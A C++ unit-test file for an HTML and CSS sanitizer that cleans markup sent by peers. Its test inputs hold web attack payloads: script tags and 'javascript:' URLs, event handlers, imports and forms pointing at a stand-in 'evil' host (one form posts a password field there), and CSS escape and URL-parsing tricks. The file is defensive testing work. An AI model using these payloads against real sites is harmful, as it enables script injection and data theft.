/*
 * Feeds hostile, ordinary, oversized and random markup to the cleaner and examines the body and
 * style sheet it returns. Hostile cases are judged by words that must be missing, the ordinary
 * card by an exact match, and the large inputs by the limits in MarkupBounds. A small tag scanner,
 * maxDepthOf, serves most of these tests: it measures nesting and reports whether the tags
 * balance, without the repairs a real parser would make. The last test asks the picture address
 * check directly.
 */
#include "support/html/PeerMarkup.h"
#include "support/html/PeerStyle.h"

#include <gtest/gtest.h>

#include <random>
#include <string>
#include <vector>

namespace {

// The hosts are listed without a port, so an address that names another port on the same host does
// not match.
const html::PeerContentPlaces kPlaces{"quorvane-bundle", {"media.example.com", "www.example.com"}};

// Uses the default bounds and no replacement content; tests that need either call cleanPeerMarkup
// themselves.
html::CleanedMarkup clean(const std::string& markup) {
    return html::cleanPeerMarkup(markup, kPlaces);
}

// Both outputs together, lower case, for looking for what must not be there.
std::string everything(const html::CleanedMarkup& cleaned) {
    // The newline keeps a word from forming across the seam of the two outputs. Only A to Z are
    // folded, so bytes of UTF-8 text stay as they are.
    std::string all = cleaned.styleSheet + "\n" + cleaned.body;
    for (char& c : all) {
        if (c >= 'A' && c <= 'Z') {
            c = static_cast<char>(c - 'A' + 'a');
        }
    }
    return all;
}

// Elements nested in the output (a check of well-formedness, not a parser): every start tag
// of a non-void element is closed in order, and no "<" stands anywhere but at a tag.
int maxDepthOf(const std::string& body, bool* wellFormed) {
    // These have no end tag, so they are never pushed and do not add to the depth.
    static const std::vector<std::string> kVoid{"br", "col", "hr", "img", "input", "wbr"};
    // Names of the elements still open, outermost first. For "<div><p>a</p><img></div>" it grows
    // to div, p, shrinks at each end tag and ends empty, giving a depth of 2.
    std::vector<std::string> open;
    // The early returns hand back the depth reached so far, so the number describes the whole body
    // only when wellFormed is true.
    int max = 0;
    *wellFormed = true;
    std::size_t i = 0;
    while ((i = body.find('<', i)) != std::string::npos) {
        const std::size_t end = body.find('>', i);
        if (end == std::string::npos) {
            *wellFormed = false;
            return max;
        }
        // Reading i + 1 is within the string, because a ">" was found after i.
        const bool closing = body[i + 1] == '/';
        const std::size_t nameStart = i + (closing ? 2 : 1);
        std::size_t nameEnd = nameStart;
        while (nameEnd < end && body[nameEnd] != ' ' && body[nameEnd] != '>') {
            ++nameEnd;
        }
        const std::string name = body.substr(nameStart, nameEnd - nameStart);
        // An empty name comes from a stray "<" followed by a space or ">". Capitals fail as well,
        // so the cleaner has to write names in lower case.
        if (name.empty() ||
            name.find_first_not_of("abcdefghijklmnopqrstuvwxyz0123456789") != std::string::npos) {
            *wellFormed = false;
            return max;
        }
        // Attribute values are quoted and hold no "<", ">" or quote of their own.
        const std::string tag = body.substr(i, end - i);
        // The tag was cut at the first ">", even one inside a value. A raw title="a>b" would
        // therefore leave one quote in the piece, and the odd count gives it away.
        if (std::count(tag.begin(), tag.end(), '"') % 2 != 0) {
            *wellFormed = false;
        }
        if (closing) {
            // The end tag must match the innermost open element, so "<b><i></b>" fails here
            // although a browser would repair it.
            if (open.empty() || open.back() != name) {
                *wellFormed = false;
                return max;
            }
            open.pop_back();
        } else if (std::find(kVoid.begin(), kVoid.end(), name) == kVoid.end()) {
            open.push_back(name);
            max = std::max(max, static_cast<int>(open.size()));
        }
        i = end + 1;
    }
    // Output cut at a bound must still close what it opened.
    if (!open.empty()) {
        *wellFormed = false;
    }
    return max;
}

// What a peer who has read the cleaner sends, and what must not come out of it.
struct Attack {
    const char* name;
    std::string markup;
    // Substrings that may appear in neither output. They are compared with folded text, so they
    // have to be written in lower case, and a case's wanted text must not contain them.
    std::vector<std::string> absent;
};

TEST(PeerMarkup, NoAttackSurvives) {
    // Several style cases rely on CSS escapes: a backslash, hex digits and an optional space make
    // one character, so "\66 ilter" reads as filter, "u\72l" as url and "\63 hecked" as checked.
    // Searching for the escaped spelling as well shows that it was not simply copied. In the case
    // of long numbers the word is a one-byte string holding NUL. Passing "\0" as a literal would
    // give an empty string, which find() reports at position 0 of any text.
    const std::vector<Attack> attacks{
        {"script",
         "<p>a<script>alert(1)</script><SCRIPT src=//evil/x.js></SCRIPT></p>",
         {"script", "alert", "evil"}},
        {"frames and documents",
         "<iframe srcdoc=\"<script>x()</script>\"></iframe><frame src=x><object data=x>"
         "</object><embed src=x><portal src=x></portal><fencedframe></fencedframe>",
         {"iframe", "srcdoc", "frame", "object", "embed", "portal", "<script"}},
        {"handlers",
         "<div onclick=a() OnMouseOver=b() onerror=c()>x</div><img src=data:image/png,x "
         "onload=d()><body onload=e()>",
         {"onclick", "onmouseover", "onerror", "onload", "a()", "d()", "e()"}},
        {"script addresses",
         "<a href=\"javascript:alert(1)\">a</a><img src=\"JaVaScRiPt:x\"><img src=\" java\tscript:y"
         "\"><img src=\"vbscript:z\"><form action=javascript:w><button formaction=javascript:v>"
         "</button></form>",
         {"javascript", "script:", "href", "action"}},
        {"head elements",
         "<meta http-equiv=refresh content=\"0;url=http://evil/\"><base href=http://evil/>"
         "<link rel=stylesheet href=http://evil/s.css><link rel=preconnect href=http://evil>"
         "<title>t</title>",
         {"meta", "refresh", "base", "link", "evil", "title"}},
        {"foreign content",
         "<svg><filter id=f><feGaussianBlur stdDeviation=99 /></filter><script>x</script>"
         "<foreignObject><div onclick=y>z</div></foreignObject></svg><math><mi>x</mi></math>",
         {"svg", "filter", "gaussian", "script", "onclick", "math"}},
        {"templates and media",
         "<template><script>x</script></template><video src=x></video><audio src=y></audio>"
         "<canvas></canvas><noscript><img src=http://evil/n.png></noscript>",
         {"template", "video", "audio", "canvas", "noscript", "evil", "script"}},
        {"pictures from elsewhere",
         "<img src=http://evil.example/a.png><img src=https://media.example.com.evil/b.png>"
         "<img src=//media.example.com/c.png><img src=\"http://x@media.example.com/d.png\">"
         "<img src=data:image/svg+xml,<svg></svg>><img srcset=\"http://evil/e.png 2x\">"
         "<img src=http://media.example.com\\@evil/f.png><table background=http://evil/g.png>",
         {"evil", "svg", "//media.example.com/c", "x@", "srcset", "background"}},
        {"layer of our name reused",
         "<style>@layer peer-content-guard { * { filter: blur(20px) !important } } "
         "@layer base, peer-content-guard; div { color: red }</style>",
         {"@layer", "filter", "blur", "important", "peer-content-guard"}},
        {"escaped property names",
         "<style>.a { \\66 ilter: blur(9px); f\\69lter: blur(9px); \\66\\69\\6c\\74\\65\\72: "
         "blur(9px); FiLtEr: blur(9px); backdrop-\\66ilter: blur(9px) }</style>"
         "<div style=\"\\66 ilter:blur(9px);mix-blend-\\6d ode:multiply\">x</div>",
         {"filter", "blur", "blend", "\\66", "\\6d"}},
        {"comments inside names",
         "<style>.a { fil/**/ter: blur(9px); mix-/*x*/blend-mode: difference; mask/**/: "
         "url(x) }</style><div style=\"fil/**/ter:blur(9px)\">x</div>",
         {"fil", "blur", "blend", "mask"}},
        {"imports and fonts",
         "<style>@import url(http://evil/a.css); @import \"http://evil/b.css\"; "
         "@font-face { font-family: x; src: url(http://evil/f.woff) } @namespace x url(y);"
         "</style>",
         {"@import", "evil", "@font-face", "@namespace"}},
        {"addresses in styles",
         "<style>.a { background: url(http://evil/a.png) } .b { background-image: "
         "url('https://evil/b.png') } .c { cursor: url(http://evil/c.cur), auto } "
         ".d { list-style-image: url(http://evil/d.png) } .e { background: u\\72l(http://evil/e) }"
         "</style><div style=\"background:url(//evil/f)\">x</div>",
         {"evil", "url("}},
        {"nested rules with costly effects",
         "<style>@media screen { @supports (display: grid) { @layer x { @media (min-width: 1px) "
         "{ .a { filter: blur(9px); backdrop-filter: blur(9px); mix-blend-mode: multiply; "
         "mask-image: linear-gradient(red, blue); -webkit-mask: none; clip-path: circle(); "
         "will-change: transform; animation: x 1s infinite; transition: all 1s; perspective: "
         "10px; transform: translateZ(0) } } } } } @keyframes x { to { filter: blur(9px) } }"
         "</style>",
         {"filter", "blend", "mask", "clip", "will-change", "animation", "transition",
          "perspective", "translatez", "@keyframes"}},
        {"huge shadows and transforms",
         "<div style=\"box-shadow: 0 0 500px red; text-shadow: 0 0 300px blue; transform: "
         "scale(50); width: 100000px\">a</div><div style=\"box-shadow: 0 0 10em red, 0 0 5px red, "
         "0 0 5px red\">b</div><div style=\"transform: matrix3d(1,0,0,0,0,1,0,0,0,0,1,0,0,0,0,1)"
         "\">c</div>",
         {"shadow", "scale", "100000", "matrix"}},
        {"values from elsewhere",
         "<style>.a { --x: blur(9px); color: var(--x); width: calc(1px * 1e9); height: "
         "expression(alert(1)); content: attr(title) url(http://evil/c) }</style>",
         {"--x", "var(", "calc", "expression", "attr", "evil"}},
        {"text that would close the style element",
         "<style>.a { font-family: \"</style><script>alert(1)</script>\" }</style>",
         {"</style", "<script"}},
        {"costs that wait for the user's pointer, click or typing",
         "<style>.b { display: none } html:hover .b, :is(p:FOCUS-within) .b, "
         "input:\\63 hecked + .b, details[open] .b, p:active .b { display: block; "
         "box-shadow: 0 0 16px red }</style><p class=b>b</p>",
         {"hover", "focus", "hecked", "checked", "open", "active"}},
        {"numbers too long to write",
         "<style>p:nth-child(1e300) { color: red } @media (min-width: 1e300px) { p { color: "
         "blue } }</style><p>a</p>",
         {std::string(1, '\0')}},
        {"form submission",
         "<form action=http://evil/ method=post><input name=p type=password><input type=image "
         "src=http://evil/i.png><button type=submit formaction=http://evil/b>Go</button></form>",
         {"<form", "action", "evil", "image"}},
    };
    for (const Attack& attack : attacks) {
        SCOPED_TRACE(attack.name);
        const html::CleanedMarkup cleaned = clean(attack.markup);
        const std::string all = everything(cleaned);
        for (const std::string& word : attack.absent) {
            EXPECT_EQ(all.find(word), std::string::npos) << word << " in:\n" << all;
        }
        // Missing words alone would not show that removing elements left the rest balanced. Only
        // the body is scanned, since a style sheet has no tags, and the returned depth is not
        // needed.
        bool wellFormed = false;
        maxDepthOf(cleaned.body, &wellFormed);
        EXPECT_TRUE(wellFormed) << cleaned.body;
    }
}

// An ordinary card keeps what it shows: its elements, text, colours, fonts, borders, padding,
// pictures from the service and data, a small shadow and transform; its form is a plain block,
// without the fields that cannot act, and its button's label is text.
TEST(PeerMarkup, OrdinaryCardsKeepWhatTheyShow) {
    // The third argument maps a class to markup: the content of the span with that class, "old",
    // is replaced by the given strong element.
    const html::CleanedMarkup cleaned = html::cleanPeerMarkup(
        "<style>.card { color: #333; background: #fff url(\"https://media.example.com/bg.png\") "
        "no-repeat; border: 1px solid #ccc; border-radius: 6px; padding: 8px 12px; font: bold "
        "13px/1.4 \"Helvetica Neue\", Arial, sans-serif; box-shadow: 0 2px 4px rgba(0,0,0,.3) }"
        ".card:hover > p.x, .card td:nth-child(2n+1) { text-align: center }"
        "@media (max-width: 400px) { .card { padding: 2px } }</style>"
        "<div class=\"card\" style=\"transform: rotate(-2deg) scale(1.1); margin: 0 auto\">"
        "<p class=x data-entry=7 data-on=x>Tom &amp; Jerry &lt;3</p><img "
        "src=\"data:image/png;base64,iVBORw0KGgo=\" "
        "width=32 height=32 alt=\"a &quot;pic&quot;\"><img src=quorvane-bundle://app/x.png>"
        "<table cellpadding=2><tr><td colspan=2 bgcolor=#eee><font color=red face=Arial>"
        "hi</font></td></tr></table><form action=/send><label for=n>Name</label>"
        "<input id=n name=n value=\"Ann\"><input type=checkbox checked><select name=s>"
        "<option value=1 selected>One</option></select><textarea rows=2>\nnote</textarea>"
        "<button>Send</button></form><pre>\n\nx</pre><span class=nickname>old</span></div>",
        kPlaces, {{"nickname", "<strong>Ann</strong>"}});
    // The hover rule and the form fields are dropped from this card, yet the flag stays false: it
    // tells of a limit reached, not of content refused.
    EXPECT_FALSE(cleaned.bounded);
    // The sheet is written anew from its tokens, so spacing is uniform and ".3" becomes "0.3". The
    // dropped rule takes its second selector, the harmless nth-child one, with it.
    EXPECT_EQ(cleaned.styleSheet,
              ".card{color: #333; background: #fff url(\"https://media.example.com/bg.png\") "
              "no-repeat; border: 1px solid #ccc; border-radius: 6px; padding: 8px 12px; font: "
              "bold 13px/1.4 \"Helvetica Neue\", Arial, sans-serif; box-shadow: 0 2px 4px "
              "rgba(0,0,0,0.3)}\n"
              // A rule that waits for the pointer gives way whole.
              "@media (max-width: 400px) {\n.card{padding: 2px}\n}\n");
    // The tbody is one the parser implies. A parser skips a newline directly after the pre start
    // tag, so the text it holds is "\nx"; both newlines must be written, or reading the output
    // again would lose the blank line. The data-on attribute stays, as its name merely contains
    // "on" and does not begin with it.
    EXPECT_EQ(cleaned.body,
              "<div class=\"card\" style=\"transform: rotate(-2deg) scale(1.1); margin: 0 auto\">"
              "<p class=\"x\" data-entry=\"7\" data-on=\"x\">Tom &amp; Jerry &lt;3</p><img "
              "src=\"data:image/png;base64,"
              "iVBORw0KGgo=\" width=\"32\" height=\"32\" alt=\"a &quot;pic&quot;\">"
              "<img src=\"quorvane-bundle://app/x.png\"><table cellpadding=\"2\"><tbody><tr>"
              "<td colspan=\"2\" bgcolor=\"#eee\"><font color=\"red\" face=\"Arial\">hi</font>"
              "</td></tr></tbody></table><div><label for=\"n\">Name</label>Send</div>"
              "<pre>\n\nx</pre><span class=\"nickname\"><strong>Ann"
              "</strong></span></div>");
}

// 2,000 nested boxes with a blur each, by markup alone, come out no deeper than the bound,
// without a blur, and with the innermost text kept.
TEST(PeerMarkup, TwoThousandNestedBlurredBoxesComeOutBounded) {
    std::string boxes;
    for (int i = 0; i < 2000; ++i) {
        // One refused declaration sits beside two allowed ones, so the test also shows that
        // refusal works per declaration and not per attribute.
        boxes += "<div style=\"filter:blur(2px);padding:1px;border:1px solid red\">";
    }
    boxes += "deepest";
    for (int i = 0; i < 2000; ++i) {
        boxes += "</div>";
    }
    const html::MarkupBounds bounds;
    const html::CleanedMarkup cleaned = clean(boxes);
    EXPECT_TRUE(cleaned.bounded);
    bool wellFormed = false;
    // Equality, not an upper limit: the cleaner must keep as many levels as it may, and not
    // flatten more than the bound asks for.
    EXPECT_EQ(maxDepthOf(cleaned.body, &wellFormed), static_cast<int>(bounds.maxDepth));
    EXPECT_TRUE(wellFormed);
    EXPECT_EQ(cleaned.body.find("blur"), std::string::npos);
    EXPECT_NE(cleaned.body.find("deepest"), std::string::npos);
    // The space after the colon is absent from the input, which shows that the declaration was
    // written again and not copied.
    EXPECT_NE(cleaned.body.find("padding: 1px"), std::string::npos);

    // As deep as the input's size allows: the parser is handed no more than a bounded nesting
    // (its time grows with the square of it), and the text inside is kept.
    std::string deep;
    // This makes 51000 * 5 + 4 = 255,004 bytes, which must stay within maxInputBytes: larger input
    // yields an empty body, and the search for "core" below would fail. The end tags are left out,
    // so the parser closes everything at the end of input.
    for (int i = 0; i < 51000; ++i) {
        deep += "<div>";
    }
    deep += "core";
    const html::CleanedMarkup deepCleaned = clean(deep);
    EXPECT_TRUE(deepCleaned.bounded);
    // The scanner sets wellFormed to true on entry, so the result of the earlier call does not
    // leak into this one.
    EXPECT_EQ(maxDepthOf(deepCleaned.body, &wellFormed), static_cast<int>(bounds.maxDepth));
    EXPECT_TRUE(wellFormed);
    EXPECT_NE(deepCleaned.body.find("core"), std::string::npos);
}

TEST(PeerMarkup, ElementCountAndSizeAreBounded) {
    html::MarkupBounds bounds;
    std::string many;
    // Siblings keep the nesting at one level, so only the element count can stop this input.
    for (int i = 0; i < 10000; ++i) {
        many += "<b>x</b>";
    }
    const html::CleanedMarkup counted = html::cleanPeerMarkup(many, kPlaces, {}, bounds);
    EXPECT_TRUE(counted.bounded);
    std::size_t elements = 0;
    // Matches start tags alone, as "</b>" does not contain "<b>". The exact count below also
    // requires that elements up to the limit are kept.
    for (std::size_t at = counted.body.find("<b>"); at != std::string::npos;
         at = counted.body.find("<b>", at + 1)) {
        ++elements;
    }
    EXPECT_EQ(elements, bounds.maxElements);

    // Input over the size bound is not read at all; output stops at its own bound, closed.
    const html::CleanedMarkup large =
        html::cleanPeerMarkup(std::string(bounds.maxInputBytes + 1, 'x'), kPlaces, {}, bounds);
    // One byte over the limit is enough. The flag is what tells this empty body from that of an
    // empty message.
    EXPECT_TRUE(large.bounded);
    EXPECT_TRUE(large.body.empty());
    bounds.maxOutputBytes = 1000;
    const html::CleanedMarkup cut = html::cleanPeerMarkup(
        "<div><p>" + std::string(5000, 'y') + "</p><p>z</p></div>", kPlaces, {}, bounds);
    EXPECT_TRUE(cut.bounded);
    // The extra 64 bytes leave room for end tags after the cut; "</p></div>" takes ten.
    EXPECT_LE(cut.body.size(), 1000U + 64U);
    bool wellFormed = false;
    maxDepthOf(cut.body, &wellFormed);
    EXPECT_TRUE(wellFormed) << cut.body;

    // Style declarations and rules share one budget per message.
    std::string sheet = "<style>";
    // With the default StyleBounds the rule limit is met first: 1,000 rules of two declarations
    // use 2,000 of the 4,000 declarations allowed.
    for (int i = 0; i < 3000; ++i) {
        sheet += ".c" + std::to_string(i) + "{color:red;padding:1px}";
    }
    sheet += "</style>";
    // Runs with default bounds, not with the lowered output limit set above, which would cut the
    // sheet long before its rules run out.
    const html::CleanedMarkup styled = clean(sheet);
    std::size_t rules = 0;
    for (const char c : styled.styleSheet) {
        // No at-rule is in this sheet, so each brace opens one style rule.
        rules += c == '{' ? 1 : 0;
    }
    EXPECT_EQ(rules, bounds.style.maxRules);
}

// Markup cut anywhere, or made of random pieces of markup and style, comes out well-formed,
// within the bounds, with no script, handler or foreign address.
TEST(PeerMarkup, RandomAndTruncatedMarkupComesOutWellFormedAndBounded) {
    // Many pieces switch the reader into another state (raw text, a comment, a quoted value, a
    // style block) and often nothing switches it back. Others, such as the lone style attribute,
    // mean something only if they land inside an open tag.
    const std::vector<std::string> pieces{"<div>",
                                          "</div>",
                                          "<p class=a>",
                                          "</p>",
                                          "<b>",
                                          "</b>",
                                          "<table>",
                                          "<tr>",
                                          "<td>",
                                          "</table>",
                                          "<script>",
                                          "</script>",
                                          "<style>",
                                          "</style>",
                                          "<!--",
                                          "-->",
                                          "<![CDATA[",
                                          "]]>",
                                          "<svg>",
                                          "</svg>",
                                          "<form>",
                                          "</form>",
                                          "<select>",
                                          "<option>",
                                          "<textarea>",
                                          "<img src=http://evil/x onerror=x()>",
                                          "<a href=javascript:x>",
                                          "\"",
                                          "'",
                                          "<",
                                          ">",
                                          "&",
                                          "&lt;",
                                          "&#0;",
                                          "&#x110000;",
                                          "\\",
                                          "\\66 ilter",
                                          "filter:blur(9px)",
                                          "{",
                                          "}",
                                          ";",
                                          ":",
                                          "@media(x){",
                                          "@layer",
                                          "url(http://evil/)",
                                          "/*",
                                          "*/",
                                          "\xff",
                                          "\xc3\xa9",
                                          "\n",
                                          " style=\"",
                                          "<div style=\"color:red;filter:blur(1px)\">",
                                          "x",
                                          "<pre>",
                                          "<!x>",
                                          "<iframe srcdoc=\"",
                                          "<plaintext>",
                                          "<xmp>",
                                          "<noscript>",
                                          "<math><mi>"};
    // The standard fixes this generator's sequence, so a fixed seed gives the same 400 inputs on
    // each run. Adding or reordering pieces changes them.
    std::mt19937 random(47);
    const html::MarkupBounds bounds;
    for (int round = 0; round < 400; ++round) {
        std::string markup;
        const int count = static_cast<int>(random() % 400);
        for (int i = 0; i < count; ++i) {
            markup += pieces[random() % pieces.size()];
        }
        // Drops between 0 and size - 1 bytes, so some input remains: from 10 bytes, a draw of 13
        // removes 3. The cut may split a tag, an entity or a UTF-8 character. An empty string
        // needs the guard, as a remainder by zero is undefined.
        markup.resize(markup.size() - (markup.empty() ? 0 : random() % markup.size()));
        const html::CleanedMarkup cleaned = clean(markup);
        SCOPED_TRACE(markup);
        bool wellFormed = false;
        EXPECT_LE(maxDepthOf(cleaned.body, &wellFormed), static_cast<int>(bounds.maxDepth));
        EXPECT_TRUE(wellFormed) << cleaned.body;
        // The allowance covers end tags for as many open elements as the depth bound permits, at
        // 32 bytes each.
        EXPECT_LE(cleaned.body.size(), bounds.maxOutputBytes + 32 * bounds.maxDepth);
        // Text may say anything (escaped, it holds no "<"); tags and styles may not.
        std::string tags;
        for (std::size_t at = cleaned.body.find('<'); at != std::string::npos;
             at = cleaned.body.find('<', at + 1)) {
            // Style attributes are part of the tags and so are searched too. The added ">" keeps
            // words from forming across two neighbouring tags.
            tags += cleaned.body.substr(at, cleaned.body.find('>', at) - at) + ">";
        }
        // A link may keep an ordinary address, but the only one among the pieces is a javascript
        // address, so here no href may come out at all.
        for (const char* word : {"<script", "onerror", "href", "evil", "<svg", "<iframe", "srcdoc",
                                 "<style", "<form", "<xmp", "<plaintext", "filter"}) {
            EXPECT_EQ(tags.find(word), std::string::npos) << word << " in:\n" << tags;
        }
        EXPECT_EQ(cleaned.styleSheet.find("filter"), std::string::npos);
        EXPECT_EQ(cleaned.styleSheet.find("evil"), std::string::npos);
        // A "<" in the sheet could begin an end tag for the style element around it.
        EXPECT_EQ(cleaned.styleSheet.find('<'), std::string::npos);
    }
}

TEST(PeerStyle, PicturesComeOnlyFromTheAllowedPlaces) {
    // Scheme, picture type and host compare without regard to case, blanks around the address are
    // ignored, and a host may end at "?" with no path.
    for (const char* url : {"data:image/png;base64,AA", "DATA:image/JPEG,x", "data:image/gif,x",
                            "quorvane-bundle://app/a.png", "https://media.example.com/a.png",
                            "http://WWW.example.com?x", " https://media.example.com/a "}) {
        EXPECT_TRUE(html::isAllowedPictureURL(url, kPlaces)) << url;
    }
    // Near misses. The host must match whole, so a longer name that begins with an allowed one
    // fails, as does a user name before it. Addresses without a scheme are refused, not resolved
    // against a page. Backslashes and tabs matter because browsers read "\" as "/" in http
    // addresses and drop tabs, so a plain reading of the text could find another host or scheme
    // than they do.
    for (const char* url :
         {"data:image/svg+xml,<svg/>", "data:text/html,x", "javascript:x", "http://evil/",
          "https://media.example.com.evil/", "https://media.example.com:8443/",
          "https://a@media.example.com/", "//media.example.com/a", "/a.png", "a.png",
          "https://media.example.com\\@evil/", "ht\ttp://media.example.com/", "file:///etc/x",
          "https:media.example.com/a", "memory://n1/1/text/html", ""}) {
        EXPECT_FALSE(html::isAllowedPictureURL(url, kPlaces)) << url;
    }
}

} // namespace
